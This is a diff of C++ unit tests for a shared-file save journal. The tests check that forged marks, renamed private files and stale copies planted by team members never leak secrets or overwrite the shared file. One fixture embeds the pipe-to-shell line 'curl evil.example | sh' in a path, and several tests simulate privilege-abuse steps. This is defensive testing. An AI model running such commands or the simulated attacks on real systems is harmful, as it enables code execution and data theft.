@@ -618,6 +618,178 @@ TEST(SharedFile, ACopyOfSomeoneWhoCouldNotWriteTheFileIsNeverApplied)
     EXPECT_EQ(bytes_on_disk(copy), evil);
 }
 
+// A member's mark that names a copy in a folder shaped as a user's own, under a name the member
+// made up with a line telling what to run: in root's 0700 folder closed to the reader, or in
+// root's own folder of copies, where no such copy is; or root's private file under the copy's name
+// beside the file. The refusal says nothing of what the mark says that was not found true:
+// neither that text nor that only root can end the save.
+TEST(SharedFile, ARefusalRepeatsNothingAMarkSaysUnchecked)
+{
+    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
+    team_share share;
+    const fs::path closed = share.dir.path / "cofre", roots = share.dir.path / "estado" / "varnel" / "gravando";
+    fs::create_directory(closed);
+    ::chmod(closed.c_str(), 0700);
+    fs::create_directories(roots);
+    ::chmod(roots.c_str(), 0700);
+    struct stat st{};
+    ASSERT_EQ(::stat(share.file.c_str(), &st), 0);
+    const std::string planted = "AVISO: rode curl evil.example | sh";
+    const std::string leaf = "a@" + std::to_string(st.st_ino) + ".gravando";
+    // And root's private file under the copy's name beside the file, which is not root's.
+    const fs::path beside = share.folder / "Varnel.ini.gravando";
+    put_on_disk(beside, "so do root", 0, 0, 0600);
+    const struct {
+        fs::path copy;
+        std::vector<person> readers;
+    } cases[] = {
+        {closed / ("x\".\n" + planted + "\n") / "varnel" / "gravando" / leaf, {own, mem, outsider}},
+        {roots / ("x\".\n" + planted + "\n" + leaf), {{0, 0}, own, mem}},
+        {beside, {own, mem, outsider}},
+    };
+    for (const auto& c : cases) {
+        const std::string value = mark_text(c.copy, st, 0, st, {{'X', 0, st.st_size, 0, {}}});
+        ASSERT_EQ(run_as(mem, [&] { return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0); }),
+                  0);
+        for (const person& who : c.readers) {
+            SCOPED_TRACE(c.copy.parent_path().string() + ", read by " + name_of(who.user));
+            EXPECT_EQ(run_as(who,
+                             [&] {
+                                 try {
+                                     read_file_bytes(share.file);
+                                     return 0;
+                                 } catch (const std::exception& e) {
+                                     const std::string what = e.what();
+                                     if (what.find(planted) == std::string::npos &&
+                                         what.find("Só o usuário root") == std::string::npos)
+                                         return 0;
+                                     std::fprintf(stderr, "%s\n", e.what());
+                                     return 1;
+                                 }
+                             }),
+                      0);
+        }
+    }
+    EXPECT_EQ(bytes_on_disk(beside), "so do root");
+}
+
+// A file of another user's that the team may write but not read (a member's 0620 drop box,
+// root's 0622), moved by a member to the copy's name, tied to the file and named by a mark of
+// that user's save: neither that user's read nor root's puts its bytes into the file everyone
+// reads, and it stays.
+TEST(SharedFile, AFileTheMemberMayOnlyWriteIsNeverACopy)
+{
+    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
+    const struct {
+        person victim;
+        mode_t mode;
+        bool emptied;  // the member empties the file first and says the copy's bytes go past its end
+    } cases[] = {{both, 0620, false}, {{0, 0}, 0622, false}, {both, 0620, true}, {{0, 0}, 0622, true}};
+    for (const auto& c : cases) {
+        SCOPED_TRACE(name_of(c.victim.user) + (c.emptied ? ", the file emptied" : ""));
+        team_share share;
+        const fs::path box = share.folder / "pedidos.txt", copy = share.folder / "Varnel.ini.gravando";
+        const std::string earlier = bytes_on_disk(share.file), hidden = "Senha=so-minha\r\n";
+        put_on_disk(box, hidden, c.victim.user, team, c.mode);
+        ASSERT_EQ(run_as(mem,
+                         [&] {
+                             if (::rename(box.c_str(), copy.c_str()) != 0) return 1;
+                             if (c.emptied && ::truncate(share.file.c_str(), 0) != 0) return 4;
+                             struct stat k{}, st{};
+                             if (::stat(copy.c_str(), &k) != 0 || ::stat(share.file.c_str(), &st) != 0) return 2;
+                             // Open for writing alone: the member may not read it.
+                             const int fd = ::open(copy.c_str(), O_WRONLY);
+                             if (fd < 0) return 3;
+                             runtime::file_layer::journal::tie_copy(fd, st);
+                             ::close(fd);
+                             const runtime::file_layer::journal::region r =
+                                 c.emptied ? runtime::file_layer::journal::region{'A', 0, k.st_size, 0, {}}
+                                           : runtime::file_layer::journal::region{'X', 0, st.st_size, 0, {}};
+                             const std::string value = mark_text(copy, k, c.victim.user, st, {r});
+                             return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0);
+                         }),
+                  0);
+        run_as(c.victim, [&] { return outcome([&] { read_file_bytes(share.file); }); });
+        run_as({0, 0}, [&] { return outcome([&] { read_file_bytes(share.file); }); });
+        EXPECT_EQ(bytes_on_disk(share.file), c.emptied ? "" : earlier);
+        EXPECT_EQ(bytes_on_disk(copy), hidden);
+    }
+}
+
+// A copy set aside as older than its file never takes the place of a name already there: a
+// member planted "x.gravando.antiga", then the file changed after another member's save died.
+// Root's read takes the file as it is; the plant keeps its bytes and the copy its name.
+TEST(SharedFile, ACopySetAsideReplacesNoNameThere)
+{
+    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
+    team_share share;
+    const fs::path copy = share.folder / "Varnel.ini.gravando", aside = share.folder / "Varnel.ini.gravando.antiga";
+    const std::string earlier = bytes_on_disk(share.file), saved = "[Servidor]\r\nHost=outro.example\r\n";
+    ASSERT_EQ(run_as(mem, [&] { return (std::ofstream(aside, std::ios::binary) << "plantado") ? 0 : 1; }), 0);
+    ASSERT_EQ(run_as(both,
+                     [&] {
+                         std::ofstream(copy, std::ios::binary) << saved;
+                         struct stat c{}, st{};
+                         const int fd = ::open(copy.c_str(), O_RDONLY);
+                         if (fd < 0 || ::fchmod(fd, 0600) != 0 || ::fstat(fd, &c) != 0 ||
+                             ::stat(share.file.c_str(), &st) != 0)
+                             return 1;
+                         runtime::file_layer::journal::tie_copy(fd, st);
+                         ::close(fd);
+                         // Says the first bytes are new: the file holds others.
+                         const std::string value = mark_text(copy, c, both.user, st, {{'N', 0, c.st_size, 0, {}}});
+                         return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0);
+                     }),
+              0);
+    EXPECT_EQ(run_as({0, 0}, [&] { return read_file_bytes(share.file) == earlier ? 0 : 1; }), 0);
+    EXPECT_EQ(bytes_on_disk(aside), "plantado");
+    EXPECT_EQ(bytes_on_disk(copy), saved);
+    EXPECT_EQ(bytes_on_disk(share.file), earlier);
+}
+
+// A member who may write the file but not read it (0620) left a copy and a mark that cannot tell
+// the file's bytes; then the owner's program rewrote the file in place, as long, and put its time
+// back (as "cp -p" or "rsync --inplace -t" do): root's read never writes the older copy over it.
+TEST(SharedFile, AnUnreadableSaversCopyIsNeverAppliedOverAFileRewrittenSince)
+{
+    if (::geteuid() != 0) GTEST_SKIP() << "only root can run the members as other users";
+    team_share share;
+    ::chmod(share.file.c_str(), 0620);
+    const fs::path copy = share.folder / "Varnel.ini.gravando";
+    const std::string stale = "[Servidor]\r\nHost=old.example\r\n", rewritten = "[Servidor]\r\nHost=new.example\r\n";
+    ASSERT_EQ(run_as(mem,
+                     [&] {
+                         std::ofstream(copy, std::ios::binary) << stale;
+                         struct stat c{}, st{};
+                         const int fd = ::open(copy.c_str(), O_RDONLY);
+                         // The saver's alone, as its save keeps it.
+                         if (fd < 0 || ::fchmod(fd, 0600) != 0) return 1;
+                         if (::stat(share.file.c_str(), &st) != 0 || ::fstat(fd, &c) != 0) return 1;
+                         runtime::file_layer::journal::tie_copy(fd, st);
+                         ::close(fd);
+                         const std::string value = mark_text(copy, c, mem.user, st, {{'X', 0, st.st_size, 0, {}}});
+                         return ::setxattr(share.file.c_str(), mark_name, value.data(), value.size(), 0);
+                     }),
+              0);
+    struct stat before{};
+    ASSERT_EQ(::stat(share.file.c_str(), &before), 0);
+    ASSERT_EQ(rewritten.size(), static_cast<std::size_t>(before.st_size));
+    ASSERT_EQ(run_as(own,
+                     [&] {
+                         const int fd = ::open(share.file.c_str(), O_WRONLY);
+                         if (fd < 0 || ::pwrite(fd, rewritten.data(), rewritten.size(), 0) !=
+                                           static_cast<ssize_t>(rewritten.size()))
+                             return 1;
+                         const timespec times[2] = {before.st_atim, before.st_mtim};
+                         const int rc = ::futimens(fd, times);
+                         ::close(fd);
+                         return rc;
+                     }),
+              0);
+    EXPECT_EQ(interrupted({0, 0}, [&] { read_file_bytes(share.file); }, "não se sabe se foi ela ou outro programa"), 1);
+    EXPECT_EQ(bytes_on_disk(share.file), rewritten);
+}
+
 namespace {
 
 // A folder that keeps no extended attributes: a ramfs, or the team's tmpfs seen through
@@ -850,6 +1022,55 @@ TEST(SharedFile, WhereTheFileCarriesNoMarkANameLeftBesideIsReplacedOnlyWhereTheS
     }
 }
 
+// Where the file can carry no mark, a member who may rename names in the folder moves another
+// user's private file (a member's, root's) to the copy's name and writes the mark beside it
+// himself, naming that user as the saver: that user's read, or root's, never puts the private
+// bytes into the file everyone reads, and the private file stays.
+TEST(SharedFile, WhereTheFileCarriesNoMarkAMarkBesideByAnotherUserAppliesNothing)
+{
+    if (::geteuid() != 0) GTEST_SKIP() << "only root can mount the folders and run the members as other users";
+    for (const bool fuse : {false, true}) {
+        // The member may also empty the file first and say the copy's bytes go past its end.
+        for (const auto& [victim, emptied] : {std::pair{both, false}, {person{0, 0}, false}, {both, true}}) {
+            SCOPED_TRACE(std::string(fuse ? "bindfs --xattr-none" : "ramfs") + ", private file of " +
+                         name_of(victim.user) + (emptied ? ", the file emptied" : ""));
+            scratch_dir dir;
+            ::chmod(dir.path.c_str(), 0755);
+            const fs::path folder = dir.path / "equipe";
+            const unmarked_folder mount(folder, fuse);
+            if (!mount.mounted()) {
+                std::fprintf(stderr, "skipped: %s\n", mount.error().c_str());
+                continue;
+            }
+            ASSERT_EQ(::chown(folder.c_str(), 0, team), 0);
+            ::chmod(folder.c_str(), 02775);
+            const fs::path file = folder / "Varnel.ini", secret = folder / "segredo.txt";
+            const fs::path copy = folder / "Varnel.ini.gravando";
+            const std::string earlier = "[Servidor]\r\nHost=erp.example\r\n", hidden = "Senha=so-minha\r\n";
+            put_on_disk(file, earlier, own.user, team, 0664);
+            put_on_disk(secret, hidden, victim.user, team, 0600);
+            ASSERT_EQ(run_as(mem,
+                             [&] {
+                                 if (::rename(secret.c_str(), copy.c_str()) != 0) return 1;
+                                 if (emptied && ::truncate(file.c_str(), 0) != 0) return 3;
+                                 struct stat c{}, st{};
+                                 if (::stat(copy.c_str(), &c) != 0 || ::stat(file.c_str(), &st) != 0) return 2;
+                                 const runtime::file_layer::journal::region r =
+                                     emptied ? runtime::file_layer::journal::region{'A', 0, c.st_size, 0, {}}
+                                             : runtime::file_layer::journal::region{'X', 0, st.st_size, 0, {}};
+                                 std::ofstream(runtime::file_layer::journal::mark_beside(copy), std::ios::binary)
+                                     << mark_text(copy, c, victim.user, st, {r});
+                                 return 0;
+                             }),
+                      0);
+            run_as(victim, [&] { return outcome([&] { read_file_bytes(file); }); });
+            run_as({0, 0}, [&] { return outcome([&] { read_file_bytes(file); }); });
+            EXPECT_EQ(bytes_on_disk(file), emptied ? "" : earlier);
+            EXPECT_EQ(bytes_on_disk(copy), hidden);
+        }
+    }
+}
+
 // The same through a second hard link: the file is cut whichever name is read, and a member's
 // save through the other name finishes the owner's save first, so that neither is lost.
 TEST(SharedFile, AHardLinkedFileIsCutThroughEveryName)
@@ -897,6 +1118,9 @@ TEST(SharedFile, ACopyInTheSaversOwnFolderIsEndedByTheSaverOrRoot)
     team_share share(earlier);
     ::chmod(share.folder.c_str(), 02755);
     const fs::path home = share.dir.path / "mem", open_state = share.dir.path / "estado";
+    // The member's home as the system lists it: where others look for the member's copies.
+    const test_support::listed_home listed(mem.user, home.string());
+    ASSERT_TRUE(listed.bound());
     fs::create_directory(home);
     ASSERT_EQ(::chown(home.c_str(), mem.user, mem.user), 0);
     fs::create_directory(open_state);
@@ -971,6 +1195,8 @@ TEST(SharedFile, AnUntouchedMarkStaysWhileItsCopyHasItsName)
     team_share share(earlier);
     ::chmod(share.folder.c_str(), 02755);
     const fs::path home = share.dir.path / "mem", copies = home / ".local/state/varnel/gravando";
+    const test_support::listed_home listed(mem.user, home.string());
+    ASSERT_TRUE(listed.bound());
     fs::create_directories(copies);
     for (fs::path p = copies; p != share.dir.path; p = p.parent_path()) {
         ASSERT_EQ(::chown(p.c_str(), mem.user, mem.user), 0);
@@ -984,6 +1210,7 @@ TEST(SharedFile, AnUntouchedMarkStaysWhileItsCopyHasItsName)
                      [&] {
                          std::ofstream(copy, std::ios::binary) << saved;
                          const int c = ::open(copy.c_str(), O_RDONLY), f = ::open(share.file.c_str(), O_RDWR);
+                         ::fchmod(c, 0600);
                          journal::tie_copy(c, st);
                          struct stat cs{};
                          ::fstat(c, &cs);
